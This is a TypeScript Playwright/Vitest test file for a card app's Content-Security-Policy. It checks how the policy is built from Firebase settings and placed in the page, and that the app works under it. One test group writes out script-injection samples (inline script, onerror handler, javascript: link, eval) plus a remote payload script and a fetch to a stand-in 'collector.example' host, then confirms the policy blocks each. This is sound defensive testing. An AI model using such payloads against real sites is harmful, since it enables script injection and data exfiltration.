import type { Browser, BrowserContext, Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, inject, it } from 'vitest';
import { contentSecurityPolicy, withPolicy } from '../tools/csp.mjs';
import {
  buildHasFirebase,
  launchBrowser,
  openScannedCards,
  passIntroduction,
  phoneContext,
  refuseConsent,
} from './browser';
import { cardPicture } from './card_photo';
import { takePolicyViolations, type PolicyViolation } from './policy_violations';
import { SCAN_BUILD_MODEL } from './scan_build';

let browser: Browser;

beforeAll(async () => {
  browser = await launchBrowser();
});

afterAll(async () => {
  await browser.close();
});

/** A policy's directives by name, each with its sources in order. */
function directives(policy: string): Record<string, string[]> {
  // "img-src 'self' data:; object-src 'none'" becomes { 'img-src': ["'self'", 'data:'],
  // 'object-src': ["'none'"] }. A trailing semicolon would add an entry with an empty name and
  // fail the comparisons. If a directive came twice, the last would win here, whereas a browser
  // obeys the first.
  return Object.fromEntries(
    policy
      .split(';')
      .map((directive) => directive.trim().split(/\s+/))
      .map(([name, ...sources]) => [name, sources]),
  );
}

/** The policy of a build that calls nothing but itself. */
const OWN_ORIGIN_ONLY = {
  'default-src': ["'self'"],
  'script-src': ["'self'"],
  'style-src': ["'self'", "'unsafe-inline'"],
  'img-src': ["'self'", 'data:', 'blob:'],
  'font-src': ["'self'"],
  'connect-src': ["'self'"],
  'worker-src': ["'self'"],
  'object-src': ["'none'"],
  'base-uri': ["'self'"],
  'form-action': ["'none'"],
};

/**
 * The three settings that together make a project. Cases below spread this and blank or add a
 * single setting.
 */
const PROJECT = {
  VITE_FIREBASE_API_KEY: 'api-key',
  VITE_FIREBASE_APP_ID: '1:123:web:abc',
  VITE_FIREBASE_PROJECT_ID: 'cards-project',
};

/** What any build with a Firebase project calls: Analytics with gtag.js, and the scan model. */
const WITH_PROJECT = {
  ...OWN_ORIGIN_ONLY,
  'script-src': ["'self'", 'https://www.googletagmanager.com'],
  'img-src': [
    "'self'",
    'data:',
    'blob:',
    'https://*.google-analytics.com',
    'https://www.googletagmanager.com',
  ],
  'connect-src': [
    "'self'",
    'https://firebase.googleapis.com',
    'https://firebaseinstallations.googleapis.com',
    'https://firebasevertexai.googleapis.com',
    'https://*.google-analytics.com',
    'https://*.analytics.google.com',
    'https://www.googletagmanager.com',
  ],
};

describe('the policy a build is given', () => {
  // Without a project, the other Firebase settings must add no host, and an id made of spaces
  // counts as no id.
  it.each<[string, Record<string, string>]>([
    ['no settings', {}],
    [
      'a database and a site key but no project',
      {
        VITE_FIREBASE_DATABASE_URL: 'https://cards-project-default-rtdb.firebaseio.com',
        VITE_FIREBASE_APP_CHECK_SITE_KEY: 'site-key',
      },
    ],
    ['a blank project id', { ...PROJECT, VITE_FIREBASE_PROJECT_ID: '  ' }],
  ])('with %s allows the app itself and nothing else', (_, env) => {
    // The order of the directives is free in this comparison, but the sources within each one must
    // match in order.
    expect(directives(contentSecurityPolicy(env))).toEqual(OWN_ORIGIN_ONLY);
  });

  it('with a project allows Analytics and the scan model, and no database or reCAPTCHA', () => {
    // A blank database address counts as unset, and the choice of scan model must leave the policy
    // unchanged.
    const env = { ...PROJECT, VITE_FIREBASE_DATABASE_URL: ' ', VITE_SCAN_MODEL: 'other-model' };
    expect(directives(contentSecurityPolicy(env))).toEqual(WITH_PROJECT);
  });

  // For the Firebase hosts the first label is also replaced by a wildcard, which covers sibling
  // hosts in the same domain. Other hosts get no wildcard. The last case shows that a port is kept
  // while the path and query are dropped.
  it.each([
    [
      'https://cards-project-default-rtdb.firebaseio.com',
      ['cards-project-default-rtdb.firebaseio.com', '*.firebaseio.com'],
    ],
    [
      'https://cards-eu.europe-west1.firebasedatabase.app/',
      ['cards-eu.europe-west1.firebasedatabase.app', '*.europe-west1.firebasedatabase.app'],
    ],
    ['https://cards.example', ['cards.example']],
    ['https://127.0.0.1:9000/?ns=cards', ['127.0.0.1:9000']],
  ])('with the database %s allows its socket and long-polling hosts', (address, hosts) => {
    const policy = directives(
      contentSecurityPolicy({ ...PROJECT, VITE_FIREBASE_DATABASE_URL: address }),
    );
    // Each host appears twice: as an https source for scripts, which long polling loads, and as a
    // wss source for the socket. The additions come after the project's own sources, in the order
    // given.
    expect(policy).toEqual({
      ...WITH_PROJECT,
      'script-src': [...WITH_PROJECT['script-src'], ...hosts.map((host) => `https://${host}`)],
      'connect-src': [...WITH_PROJECT['connect-src'], ...hosts.map((host) => `wss://${host}`)],
    });
  });

  it('with an App Check site key allows reCAPTCHA and the token exchange', () => {
    const env = { ...PROJECT, VITE_FIREBASE_APP_CHECK_SITE_KEY: 'site-key' };
    // frame-src is split off because it exists only with a site key. The remaining directives can
    // then be compared with the project's table.
    const { 'frame-src': frames, ...policy } = directives(contentSecurityPolicy(env));
    expect(policy).toEqual({
      ...WITH_PROJECT,
      'script-src': [
        ...WITH_PROJECT['script-src'],
        'https://www.google.com/recaptcha/',
        'https://www.gstatic.com/recaptcha/',
      ],
      'connect-src': [
        ...WITH_PROJECT['connect-src'],
        'https://content-firebaseappcheck.googleapis.com',
      ],
    });
    expect(frames).toEqual([
      'https://www.google.com/recaptcha/',
      'https://recaptcha.google.com/recaptcha/',
    ]);
  });

  it('refuses a database setting that is no address', () => {
    // The value has no scheme, so it cannot be parsed as an absolute URL. The error has to name
    // the setting at fault.
    expect(() =>
      contentSecurityPolicy({ ...PROJECT, VITE_FIREBASE_DATABASE_URL: 'cards-project.firebaseio' }),
    ).toThrow('VITE_FIREBASE_DATABASE_URL is not an address');
  });
});

describe('writing the policy into the page', () => {
  // The rest must end in a newline if the closing tag is to stand on a line of its own, as the
  // exact comparison below expects.
  const head = (rest: string) => `<head>\n    <meta charset="UTF-8" />\n${rest}</head>`;

  it('puts it right after the charset, ahead of the scripts and styles', () => {
    const page = head('    <script type="module" src="/app.js"></script>\n');
    // A policy in a meta element governs only what follows it in the document, so a script placed
    // ahead of it would escape. The comparison is exact, including the four-space indent and the
    // line break.
    expect(withPolicy(page, "default-src 'self'")).toBe(
      '<head>\n    <meta charset="UTF-8" />\n' +
        `    <meta http-equiv="Content-Security-Policy" content="default-src 'self'" />\n` +
        '    <script type="module" src="/app.js"></script>\n</head>',
    );
  });

  // Covers both kinds of script element without a src, and code in an attribute. Under a policy
  // lacking 'unsafe-inline' these would silently not run, so the build is stopped instead.
  it.each([
    ['an inline script', '<script>window.started = true</script>'],
    ['an inline module script', '<script type="module">import "/app.js";</script>'],
    ['an event handler', '<img src="/logo.png" onload="start()">'],
  ])('refuses a page with %s, which the policy would block', (_, code) => {
    expect(() => withPolicy(head(code), "default-src 'self'")).toThrow(
      'index.html has inline script, which its Content-Security-Policy blocks',
    );
  });
});

/** The policy a served page carries, and whether it stands before everything the page loads. */
async function servedPolicy(url: string) {
  // Reads the HTML as served, before any script could add elements to it.
  const html = await (await fetch(url)).text();
  // The match ends at the first double quote. The policy's own keywords use single quotes, so it
  // is captured whole.
  const meta = /<meta http-equiv="Content-Security-Policy" content="([^"]*)"/.exec(html);
  // search gives -1 when the page loads nothing, and then "first" is false even if the policy is
  // present. Otherwise the policy's position must be smaller than that of the first script, link
  // or style.
  const firstLoad = html.search(/<(script|link|style)\b/);
  return {
    policy: meta ? directives(meta[1]) : undefined,
    first: meta !== null && meta.index < firstLoad,
    scripts: html.match(/<script\b[^>]*>/g) ?? [],
  };
}

describe('the built pages', () => {
  // A build with Firebase settings carries a wider policy, so this comparison holds only for a
  // build without them.
  it.skipIf(buildHasFirebase)(
    'carry the own-origin policy ahead of everything they load',
    async () => {
      const { policy, first, scripts } = await servedPolicy(inject('appUrl'));
      expect(policy).toEqual(OWN_ORIGIN_ONLY);
      expect(first).toBe(true);
      // Every script is a file: there is no inline script for the policy to block.
      expect(scripts).toEqual([expect.stringMatching(/^<script type="module" crossorigin src="/)]);
    },
  );

  it('of the scan build allow its made-up project, its database and nothing more', async () => {
    const { policy, first, scripts } = await servedPolicy(inject('scanAppUrl'));
    // The database adds its exact host and the wildcard to both lists, just as in the direct test
    // of the address above.
    expect(policy).toEqual({
      ...WITH_PROJECT,
      'script-src': [
        ...WITH_PROJECT['script-src'],
        'https://e2e-project-default-rtdb.firebaseio.com',
        'https://*.firebaseio.com',
      ],
      'connect-src': [
        ...WITH_PROJECT['connect-src'],
        'wss://e2e-project-default-rtdb.firebaseio.com',
        'wss://*.firebaseio.com',
      ],
    });
    expect(first).toBe(true);
    expect(scripts).toEqual([expect.stringMatching(/^<script type="module" crossorigin src="/)]);
  });
});

/** A profile in which nothing reaches the network beyond the local test servers. */
async function offlineContext(): Promise<BrowserContext> {
  const context = await phoneContext(browser);
  // Playwright tries the route registered last first, so a test can still answer a chosen outside
  // request by adding its own route after this one, as the scan test does.
  await context.route('**/*', (route) => {
    const { hostname } = new URL(route.request().url());
    if (hostname === '127.0.0.1' || hostname === 'localhost') return route.continue();
    return route.abort('internetdisconnected');
  });
  return context;
}

/** Waits for the context's pages to report at least one violation, and takes what they reported. */
async function reportedViolations(context: BrowserContext): Promise<PolicyViolation[]> {
  const found: PolicyViolation[] = [];
  // Taking removes the reports from the context, so each round adds to the list instead of
  // replacing it. The wait ends with the first round that brings anything.
  await expect
    .poll(() => {
      found.push(...takePolicyViolations(context));
      return found.length;
    })
    .toBeGreaterThan(0);
  return found;
}

/** What injected code sets when it runs: it must never be set. */
const RAN = 'injectedCodeRan';

describe('injected code in the built app', () => {
  // One page serves all the cases in this group, so each case must take its own violation or the
  // next would find it.
  let context: BrowserContext;
  let page: Page;

  beforeAll(async () => {
    context = await offlineContext();
    page = await context.newPage();
    await page.goto(inject('appUrl'));
    // The button shows that the app has started under its policy before anything is injected.
    await page.getByRole('button', { name: 'Skip', exact: true }).waitFor();
  });

  afterAll(async () => {
    await context.close();
  });

  // Each runs from the page's own tasks: code that the test driver evaluates itself is let off
  // the eval check by the browser, as a console's is.
  it.each<[string, (ran: string) => void, Pick<PolicyViolation, 'directive' | 'blocked'>]>([
    [
      'an inline script element',
      (ran) => {
        // The function is sent to the page as text and cannot see constants of this module, so the
        // flag's name arrives as an argument.
        const script = document.createElement('script');
        script.textContent = `window.${ran} = true`;
        document.body.append(script);
      },
      { directive: 'script-src-elem', blocked: 'inline' },
    ],
    [
      'an event handler attribute',
      (ran) => {
        // Script elements set through innerHTML do not run, but event handler attributes do. The
        // picture cannot load, so without the policy its error handler would fire.
        const holder = document.createElement('div');
        holder.innerHTML = `<img src="/no-such-picture.png" onerror="window.${ran} = true">`;
        document.body.append(holder);
      },
      { directive: 'script-src-attr', blocked: 'inline' },
    ],
    [
      'a javascript: link',
      (ran) => {
        const link = document.createElement('a');
        link.href = `javascript:window.${ran} = true`;
        document.body.append(link);
        // The policy is applied when the link is followed, not when its address is set, hence the
        // click.
        link.click();
      },
      { directive: 'script-src-elem', blocked: 'inline' },
    ],
    [
      'eval',
      (ran) => setTimeout(() => eval(`window.${ran} = true`)),
      { directive: 'script-src', blocked: 'eval' },
    ],
    [
      'new Function',
      (ran) => setTimeout(() => new Function(`window.${ran} = true`)()),
      { directive: 'script-src', blocked: 'eval' },
    ],
    [
      'a script from another host',
      () => {
        // For a file the report names the blocked address instead of "inline".
        const script = document.createElement('script');
        script.src = 'https://scripts.example/payload.js';
        document.body.append(script);
      },
      { directive: 'script-src-elem', blocked: 'https://scripts.example/payload.js' },
    ],
    [
      'a request to another host',
      (ran) => void fetch(`https://collector.example/?${ran}`).catch(() => undefined),
      { directive: 'connect-src', blocked: `https://collector.example/?${RAN}` },
    ],
  ])('is refused: %s', async (_, injectCode, expected) => {
    // Passes the flag's name in; the request case also puts it into its query, so the expected
    // address contains it.
    await page.evaluate(injectCode, RAN);
    const violations = await reportedViolations(context);
    // Exactly one violation is expected, with the given directive and source; its other fields are
    // left open.
    expect(violations).toEqual([expect.objectContaining(expected)]);
    // Read after the violation has arrived, so the code has had its chance to run. The script from
    // another host never sets the flag, so there the violation is the evidence.
    expect(await page.evaluate((ran) => ran in window, RAN)).toBe(false);
  });
});

describe('the violation check', () => {
  it('fails the test during which a page reports a violation that nobody took', async ({
    task,
    onTestFinished,
  }) => {
    // Registered before the context's own check, so it runs after it (the last registered runs
    // first) and takes its verdict over: the check must have failed this test, and nothing else.
    onTestFinished(() => {
      const result = task.result!;
      const messages = (result.errors ?? []).map((error) => error.message);
      // The recorded failure is cleared before the comparison. Clearing it afterwards would be
      // skipped when the comparison throws.
      result.errors = [];
      result.state = 'pass';
      expect(messages).toEqual([
        expect.stringMatching(/^Content-Security-Policy violated:\nscript-src-elem refused inline/),
      ]);
    });
    const context = await offlineContext();
    const page = await context.newPage();
    await page.goto(inject('appUrl'));
    await page.evaluate(() => {
      const script = document.createElement('script');
      // The text must not be empty: a browser ignores an empty inline script and would report
      // nothing.
      script.textContent = 'void 0';
      document.body.append(script);
    });
    // The report reaches the test's side before the page answers the next call.
    await page.evaluate(() => new Promise((resolve) => setTimeout(resolve, 100)));
    await context.close();
  });
});

/**
 * The model's made-up answer. Its FN line supplies the name the scan test waits for at the end.
 */
const MODEL_VCARD = ['BEGIN:VCARD', 'VERSION:3.0', 'FN:Ines Roth', 'END:VCARD'].join('\n');

const LOGO_ORANGE = [230, 126, 34];

/** A company logo as a gallery holds it: a PNG in one colour, drawn by the page. */
async function logoPicture(page: Page) {
  const base64 = await page.evaluate(async (colour) => {
    const canvas = new OffscreenCanvas(120, 120);
    const context = canvas.getContext('2d')!;
    context.fillStyle = `rgb(${colour.join(',')})`;
    context.fillRect(0, 0, 120, 120);
    const bytes = new Uint8Array(await (await canvas.convertToBlob()).arrayBuffer());
    return btoa(String.fromCharCode(...bytes));
  }, LOGO_ORANGE);
  return { name: 'logo.png', mimeType: 'image/png', buffer: Buffer.from(base64, 'base64') };
}

/** The colour in the middle of the widget's picture of the first card, as the widget reads it. */
function widgetPictureCentre(page: Page): Promise<number[]> {
  return page.evaluate(async () => {
    const [path] = JSON.parse(localStorage.getItem('CapacitorStorage.widgetList')!) as string[];
    const database = await new Promise<IDBDatabase>((resolve, reject) => {
      const request = indexedDB.open('Disc');
      request.onsuccess = () => resolve(request.result);
      request.onerror = () => reject(request.error);
    });
    const entry = await new Promise<{ content: Blob }>((resolve, reject) => {
      const request = database.transaction('FileStorage').objectStore('FileStorage').get(path);
      request.onsuccess = () => resolve(request.result as { content: Blob });
      request.onerror = () => reject(request.error);
    });
    database.close();
    const bitmap = await createImageBitmap(entry.content);
    const context = new OffscreenCanvas(bitmap.width, bitmap.height).getContext('2d')!;
    context.drawImage(bitmap, 0, 0);
    return [...context.getImageData(bitmap.width / 2, bitmap.height / 2, 1, 1).data.slice(0, 3)];
  });
}

describe('the app under its policy', () => {
  it('starts, and makes and keeps a card with a photo and a logo and its widget picture', async () => {
    const context = await offlineContext();
    const page = await context.newPage();
    await page.goto(inject('appUrl'));
    await refuseConsent(page);
    await passIntroduction(page);
    await page.getByRole('button', { name: 'CREATE QR CODE' }).click();
    await page.getByRole('textbox', { name: 'First Name' }).fill('Ines');
    await page.getByRole('textbox', { name: 'Last Name' }).fill('Roth');
    const chooser = page.waitForEvent('filechooser');
    await page.getByRole('button', { name: 'Profile picture', exact: true }).click();
    await (await chooser).setFiles(await cardPicture(page, 'me.png', 'Ines'));
    await page.getByRole('button', { name: 'Done' }).click();
    await page.getByTestId('edit-profile-picture').waitFor();
    const logoChooser = page.waitForEvent('filechooser');
    await page.getByRole('button', { name: 'Company logo', exact: true }).click();
    await (await logoChooser).setFiles(await logoPicture(page));
    await page.getByTestId('logo-picture').waitFor();
    await page.getByRole('button', { name: 'SAVE', exact: true }).click();

    const face = page.getByTestId('card-face').first();
    await expect.poll(() => face.innerText()).toMatch(/Ines\s+Roth/);
    // The widget's card list is stored once its picture of the card has been drawn.
    await expect
      .poll(() => page.evaluate(() => localStorage.getItem('CapacitorStorage.cardNames')), {
        timeout: 10_000,
      })
      .toBe(JSON.stringify(['Card 1']));
    // The logo sits in the middle of the code.
    expect(await widgetPictureCentre(page)).toEqual(LOGO_ORANGE);
    await page.reload();
    await expect.poll(() => face.innerText()).toMatch(/Ines\s+Roth/);
    expect(takePolicyViolations(context)).toEqual([]);
    await context.close();
  });

  it('in the scan build, reads a picked photo through the model', async () => {
    const context = await offlineContext();
    // Added after the catch-all route, so it gets the model's request before that one can abort
    // it. The call crosses origins, so the page could not read the reply without the
    // access-control header.
    await context.route(`**/models/${SCAN_BUILD_MODEL}:generateContent`, (route) =>
      route.fulfill({
        headers: { 'access-control-allow-origin': '*' },
        json: { candidates: [{ content: { role: 'model', parts: [{ text: MODEL_VCARD }] } }] },
      }),
    );
    const page = await context.newPage();
    await page.goto(inject('scanAppUrl'));
    await page.getByRole('button', { name: 'Reject all' }).click();
    await page.getByRole('dialog').waitFor({ state: 'detached' });
    await passIntroduction(page);
    await openScannedCards(page);
    await page.getByRole('button', { name: 'Scan card', exact: true }).click();
    await page.getByRole('button', { name: 'Continue', exact: true }).click();
    const chooser = page.waitForEvent('filechooser');
    await page.getByRole('button', { name: 'Gallery', exact: true }).click();
    await (await chooser).setFiles(await cardPicture(page, 'card.png', 'Ines Roth'));
    // This name reaches the screen only if the photo was sent and the model's reply was parsed.
    await page.getByRole('heading', { level: 1, name: 'Ines Roth' }).waitFor();
    expect(takePolicyViolations(context)).toEqual([]);
    await context.close();
  });
});
